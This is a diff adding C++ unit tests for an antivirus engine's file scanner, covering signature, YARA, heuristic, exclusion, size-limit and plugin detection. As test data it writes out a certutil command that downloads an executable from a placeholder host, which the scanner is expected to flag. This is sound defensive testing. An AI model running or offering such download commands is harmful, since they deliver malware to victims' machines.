@@ -1,0 +1,120 @@
+#include "engine/scan_file.h"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include "db/database.h"
+#include "eicar.h"
+#include "engine/ai.h"
+#include "engine/cache.h"
+#include "engine/yara.h"
+#include "private_folder.h"
+#include "program_fixture.h"
+#include "zip_fixture.h"
+
+namespace {
+
+using engine::FileScanResult;
+
+class ScanFile : public testing::Test {
+ protected:
+  std::filesystem::path write(const std::string& name, const std::string& content) {
+    const auto path = folder_.path() / name;
+    files::replace(path, content).value();
+    return path;
+  }
+  FileScanResult scan(const std::filesystem::path& path) { return engine::scan_file(path, examiners_); }
+
+  PrivateFolder folder_;
+  std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
+  const engine::YaraEngine rules_{folder_.path() / "rules"};
+  const engine::AiEngine classifier_{folder_.path() / "models"};
+  engine::Examiners examiners_{.store = store_.get(), .rules = &rules_, .classifier = &classifier_};
+};
+
+TEST_F(ScanFile, TheFirstExaminerThatFindsSomethingIsBelieved) {
+  const std::string download = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  const std::string plain(8192, 'a');
+  const ProgramFixture packed{{{"a", plain, 0xe0000020}, {"b", plain}}, {}, 0x20000};
+  const struct {
+    const char* file;
+    std::string content;
+    const char *name, *severity, *type, *verdict;
+  } cases[] = {
+      {"test.bat", eicar(), "Malware.Known.Signature", "critical", "Malware", "malicious"},
+      {"run.bat", download, "YARA.Suspicious.Batch.Download", "medium", "Suspicious", "suspicious"},
+      {"run.zip", zip_fixture({{"run.bat", download}}), "YARA.Suspicious.Batch.Download", "medium",
+       "Suspicious", "suspicious"},
+      {"tool.exe", packed.bytes(), "Heuristic.Packed.Suspicious", "medium", "Heuristic", "suspicious"},
+  };
+  for (const auto& [file, content, name, severity, type, verdict] : cases) {
+    const auto path = write(file, content);
+    const FileScanResult result = scan(path);
+    ASSERT_TRUE(result.threat) << file;
+    EXPECT_EQ(result.threat->name, name);
+    EXPECT_EQ(result.threat->severity, severity) << file;
+    EXPECT_EQ(result.threat->threat_type, type) << file;
+    EXPECT_EQ(result.threat->verdict, verdict);
+    EXPECT_EQ(result.threat->path, path);
+    EXPECT_EQ(result.hashes, engine::hasher::hash_bytes(content));
+  }
+}
+
+TEST_F(ScanFile, NeverWaitsNorReadsWithoutEnd) {
+  const auto pipe = folder_.path() / "pipe";
+  ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
+  constexpr uint64_t kLimit = 100 * 1024 * 1024;
+  const auto largest = write("largest", "");
+  const auto larger = write("larger", "");
+  std::filesystem::resize_file(largest, kLimit);
+  std::filesystem::resize_file(larger, kLimit + 1);
+
+  for (const std::filesystem::path& path :
+       {pipe, larger, folder_.path(), folder_.path() / "missing", std::filesystem::path("/dev/zero")}) {
+    EXPECT_TRUE(scan(path).not_checked) << path;
+    EXPECT_FALSE(scan(path).hashes) << path;
+  }
+  EXPECT_FALSE(scan(largest).not_checked);
+}
+
+TEST_F(ScanFile, WhatThePersonTrustsIsClean) {
+  const auto file = write("test.com", eicar());
+  store_->add_exclusion("file", file.native(), std::string(kEicarDigest)).value();
+  EXPECT_FALSE(scan(file).threat);
+  EXPECT_FALSE(scan(file).hashes);
+
+  std::filesystem::create_directory(folder_.path() / "mine");
+  const auto below = write("mine/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  EXPECT_TRUE(scan(below).threat);
+  store_->exclude_folder((folder_.path() / "mine").native()).value();
+  EXPECT_FALSE(scan(below).threat);
+  EXPECT_FALSE(scan(below).not_checked);
+}
+
+TEST_F(ScanFile, TellsWhetherEverythingHadItsLook) {
+  const auto sound = write("sound.zip", zip_fixture({{"a.txt", "clean"}}));
+  const auto encrypted =
+      write("secret.zip", zip_fixture({{.name = "a.txt", .content = "clean", .says_encrypted = true}}));
+  EXPECT_TRUE(scan(sound).fully_examined);
+  EXPECT_FALSE(scan(encrypted).fully_examined);
+  examiners_.rules = nullptr;
+  EXPECT_FALSE(scan(sound).fully_examined);
+}
+
+TEST_F(ScanFile, AsksFurtherEngines) {
+  struct Other : engine::plugin::DetectionEngine {
+    std::string display_name() const override { return "Other"; }
+    std::optional<engine::plugin::EngineFinding> inspect(const std::filesystem::path&,
+                                                         const engine::FileHashes&) const override {
+      return engine::plugin::EngineFinding{"Other.Threat", "low", "Worm", true};
+    }
+  };
+  examiners_.engines = {std::make_shared<Other>()};
+  const FileScanResult result = scan(write("file", "text"));
+  ASSERT_TRUE(result.threat);
+  EXPECT_EQ(result.threat->name, "Other.Threat");
+  EXPECT_EQ(result.verdict, types::Verdict::Malicious);
+}
+
+}  // namespace
